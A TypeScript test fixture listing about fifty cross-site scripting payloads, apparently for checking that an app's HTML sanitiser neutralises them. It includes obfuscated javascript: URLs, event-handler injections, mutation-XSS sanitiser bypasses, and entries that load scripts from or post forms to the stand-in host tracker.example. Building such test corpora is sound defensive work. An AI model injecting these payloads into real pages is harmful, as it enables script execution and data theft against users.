/**
 * HTML an editor could paste (or an attacker plant) into a back-end text. Every payload that runs
 * leaves a mark: `window.__pwned`, the page title "pwned", an alert and a console line "pwned".
 * Addresses it would reach or open hold "pwned" too, so a request or a launch shows it.
 */

/** The mark, with no quote and no space, so it fits in any attribute, quoted or not, and any URL. */
export const RUN =
  'top.__pwned=1,top.document.title=/pwned/.source,alert(/pwned/.source),console.log(/pwned/.source)';

/** Somewhere outside: the phone routes it nowhere, but the request is seen. */
const TRACKER = 'https://tracker.example';

/**
 * The result is letters, digits, "+", "/" and "=", so it sits in a double-quoted attribute without
 * escaping. It also hides the word "pwned": a data: address built from it is caught in the HTML
 * views by its scheme, not by the marked word.
 */
const base64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
/** Every letter as a decimal or hex character reference. */
const decimal = (text: string) => [...text].map((c) => `&#${c.charCodeAt(0)};`).join('');
/**
 * With no semicolon, a reference ends only at the first character that is not a hex digit. "j"
 * becomes &#x6a and the "&" of the next reference ends it; the last one, &#x3a for the colon, is
 * ended by the "t" that begins RUN. If RUN began with a digit or a letter from a to f, that
 * character would be absorbed and the scheme would lose its colon.
 */
const hexNoSemicolon = (text: string) => [...text].map((c) => `&#x${c.charCodeAt(0).toString(16)}`).join('');

/**
 * Serves both as markup placed straight into a text and, in base64, as the whole page behind a
 * data: address. In an iframe it need not run to be noticed: nothingRan expects the page to hold
 * exactly one frame, so a surviving iframe fails the check by itself.
 */
const SCRIPT_PAGE = `<script>${RUN}</script>`;
/**
 * Used inline and as a base64 image/svg+xml document. The second use is parsed as XML, which needs
 * the xmlns and the quoted attributes; inline, the HTML parser would recognise svg without the
 * namespace. RUN may not gain a "<" or a bare "&", or the XML form would stop being well formed.
 */
const SVG_ONLOAD = `<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"><circle r="5"/></svg>`;

/**
 * One entry is planted in two ways at once: as HTML, where it must come out harmless, and inside
 * titles and labels, where its source must be readable letter for letter.
 */
export interface Payload {
  /**
   * Must be unique, which the corpus test checks by comparing the size of a set of names with the
   * length of the list. It appears in the error of a failing screen; the screenshot is named by
   * the index instead.
   */
  name: string;
  /**
   * May be badly nested or left unclosed, since planted() puts it after the line that has to stay
   * visible. No entry holds a raw line break; the newline case writes it as &#10;, which the
   * parser turns into a real one inside the href.
   */
  html: string;
}

export const PAYLOADS: readonly Payload[] = [
  { name: 'script element', html: SCRIPT_PAGE },
  { name: 'script from elsewhere', html: `<script src="${TRACKER}/pwned.js"></script>` },
  { name: 'img onerror', html: `<img src="x" onerror="${RUN}">` },
  { name: 'img onerror, unquoted, no source', html: `<img src onerror=${RUN}>` },
  { name: 'svg onload', html: SVG_ONLOAD },
  { name: 'script inside svg', html: `<svg><script>${RUN}</script></svg>` },
  {
    name: 'svg link to javascript:',
    html: `<svg><a xlink:href="javascript:${RUN}"><text x="5" y="15">קישור SVG</text></a></svg>`,
  },
  {
    name: 'svg animate that sets a javascript: href',
    html: `<svg><a><animate attributeName="href" values="javascript:${RUN}"/><text x="5" y="15">קישור מונפש</text></a></svg>`,
  },
  {
    name: 'svg foreignObject with an iframe',
    html: `<svg><foreignObject width="50" height="50"><iframe src="javascript:${RUN}"></iframe></foreignObject></svg>`,
  },
  { name: 'MathML link', html: `<math><mi href="javascript:${RUN}">קישור MathML</mi></math>` },
  {
    name: 'MathML mutation (style inside mglyph)',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math>`,
  },
  { name: 'javascript: link', html: `<a href="javascript:${RUN}">קישור</a>` },
  { name: 'javascript: link in mixed case', html: `<a href="JaVaScRiPt:${RUN}">קישור באותיות מעורבות</a>` },
  {
    name: 'javascript: in decimal references',
    html: `<a href="${decimal('javascript:')}${RUN}">קישור מקודד</a>`,
  },
  {
    name: 'javascript: in hex references without semicolons',
    html: `<a href="${hexNoSemicolon('javascript:')}${RUN}">קישור מקודד הקסדצימלי</a>`,
  },
  {
    name: 'javascript: split by a tab and &colon;',
    html: `<a href="java&#x09;script&colon;${RUN}">קישור עם טאב</a>`,
  },
  { name: 'javascript: split by a newline', html: `<a href="java&#10;script:${RUN}">קישור עם שורה חדשה</a>` },
  {
    name: 'javascript: after spaces and a control letter',
    html: `<a href=" &#14;  javascript:${RUN}">קישור עם רווחים</a>`,
  },
  {
    name: 'javascript: with zero-padded references',
    html: `<a href="&#0000106;avascript&#0058;${RUN}">קישור מרופד</a>`,
  },
  { name: 'vbscript: link', html: `<a href="vbscript:msgbox(/pwned/.source)">קישור vbscript</a>` },
  {
    name: 'data: HTML link (base64)',
    html: `<a href="data:text/html;base64,${base64(SCRIPT_PAGE)}">קישור data</a>`,
  },
  {
    name: 'data: HTML link (plain)',
    html: `<a href="data:text/html,&lt;script&gt;${RUN}&lt;/script&gt;">קישור data גלוי</a>`,
  },
  {
    name: 'target=_blank to javascript:',
    html: `<a target="_blank" rel="opener" href="javascript:${RUN}">קישור לחלון חדש</a>`,
  },
  {
    name: 'target=_blank to data:',
    html: `<a target="_blank" href="data:text/html;base64,${base64(SCRIPT_PAGE)}">קישור data לחלון חדש</a>`,
  },
  {
    name: 'link with an onclick',
    html: `<a href="https://www.example.org/ok" onclick="${RUN}">קישור רגיל</a>`,
  },
  { name: 'iframe to javascript:', html: `<iframe src="javascript:${RUN}"></iframe>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="&lt;script&gt;${RUN}&lt;/script&gt;"></iframe>` },
  { name: 'iframe to data:', html: `<iframe src="data:text/html;base64,${base64(SCRIPT_PAGE)}"></iframe>` },
  {
    name: 'meta refresh to javascript:',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  },
  { name: 'meta refresh away', html: `<meta http-equiv="refresh" content="0;url=${TRACKER}/pwned-refresh">` },
  {
    name: 'base that moves relative links',
    html: `<base href="${TRACKER}/pwned-base/"><a href="page.html">קישור יחסי</a>`,
  },
  {
    name: 'CSS expression and a background tracker',
    html: `<div style="width:expression(${RUN});background:url(${TRACKER}/pwned-css.png)">טקסט מעוצב</div>`,
  },
  {
    name: 'style element with an import',
    html: `<style>@import url(${TRACKER}/pwned-import.css);body{background:url(${TRACKER}/pwned-bg.png)}</style>`,
  },
  {
    name: 'form whose action and formaction run script',
    html: `<form action="javascript:${RUN}"><input type="submit" value="שלח"><button formaction="javascript:${RUN}">שליחה</button></form>`,
  },
  {
    name: 'form that posts elsewhere',
    html: `<form action="${TRACKER}/pwned-form" method="post"><input name="q" value="1"><button>שליחה</button></form>`,
  },
  { name: 'object with javascript:', html: `<object data="javascript:${RUN}"></object>` },
  {
    name: 'object with a data: page',
    html: `<object data="data:text/html;base64,${base64(SCRIPT_PAGE)}"></object>`,
  },
  { name: 'embed with a data: svg', html: `<embed src="data:image/svg+xml;base64,${base64(SVG_ONLOAD)}">` },
  {
    name: 'img srcset tracker',
    html: `<img src="https://pictures.example/ok.png" srcset="${TRACKER}/pwned-srcset.png 2x, ${TRACKER}/pwned-srcset1.png 1x">`,
  },
  {
    name: 'picture source tracker',
    html: `<picture><source srcset="${TRACKER}/pwned-source.png"><img src="https://pictures.example/ok.png"></picture>`,
  },
  {
    name: 'data: svg picture with onload',
    html: `<img src="data:image/svg+xml;base64,${base64(SVG_ONLOAD)}">`,
  },
  { name: 'link rel=import', html: `<link rel="import" href="${TRACKER}/pwned-import.html">` },
  { name: 'link rel=stylesheet', html: `<link rel="stylesheet" href="${TRACKER}/pwned-link.css">` },
  {
    name: 'noscript mutation',
    html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></p></noscript>`,
  },
  { name: 'svg and style mutation', html: `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">` },
  {
    name: 'form and math namespace mutation',
    html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  },
  { name: 'template content', html: `<template><img src=x onerror=${RUN}></template>` },
  {
    name: 'details ontoggle',
    html: `<details open ontoggle="${RUN}"><summary>פרטים</summary>תוכן</details>`,
  },
  {
    name: 'autofocus onfocus',
    html: `<input autofocus onfocus="${RUN}"><textarea autofocus onfocus="${RUN}"></textarea>`,
  },
  {
    name: 'media onerror',
    html: `<video><source onerror="${RUN}"></video><audio src="x" onerror="${RUN}"></audio>`,
  },
  { name: 'body onload', html: `<body onload="${RUN}">גוף</body>` },
  {
    name: 'a name that clobbers a global',
    html: `<img id="__pwned" name="__pwned" src="https://pictures.example/ok.png"><form name="__launched"></form>`,
  },
];
